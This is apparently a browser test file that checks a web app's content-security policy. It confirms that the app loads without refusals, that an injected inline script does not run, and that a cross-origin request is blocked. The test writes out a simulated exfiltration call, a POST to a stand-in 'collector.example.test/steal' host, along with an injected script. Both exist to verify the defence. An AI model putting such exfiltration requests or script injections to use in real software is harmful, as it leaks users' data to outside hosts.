// The web page's content-security policy: the app runs under it without a refusal, while an
// injected inline script does not run and the page cannot send data to another origin.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { BASE_URL, expectConsole, journey, launchBrowser } from '../lib/harness.mjs';
import { expectOnboarding, openLogin } from '../lib/screens.mjs';

describe('page policy', () => {
  let browser;
  before(async () => {
    browser = await launchBrowser();
  });
  after(async () => {
    await browser?.close();
  });

  test('the app runs under the policy, which stops injected scripts and foreign requests', async () => {
    await journey(browser, 'page-policy', async (page) => {
      // The refusals this journey provokes on purpose.
      expectConsole(page, /Content Security Policy/);
      const refusals = [];
      page.on('console', (msg) => {
        if (/Content Security Policy/i.test(msg.text())) refusals.push(msg.text());
      });
      await page.goto(BASE_URL);
      await expectOnboarding(page);
      await openLogin(page);
      const policy = await page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content');
      assert.match(policy, /script-src 'self'(;|$)/);
      assert.match(policy, /object-src 'none'/);
      assert.deepEqual(refusals, [], 'the app itself needs nothing the policy refuses');

      const injected = await page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = 'window.__injected = true;';
        document.head.appendChild(script);
        return window.__injected === true;
      });
      assert.equal(injected, false, 'an inline script added to the page does not run');

      const sent = await page.evaluate(() =>
        fetch('https://collector.example.test/steal', { method: 'POST', body: 'x' }).then(
          () => 'sent',
          (err) => `refused: ${err}`,
        ),
      );
      assert.match(sent, /^refused/);
      assert.ok(
        refusals.some((r) => /connect-src/.test(r)),
        'the browser names the policy when it refuses',
      );
    });
  });
});
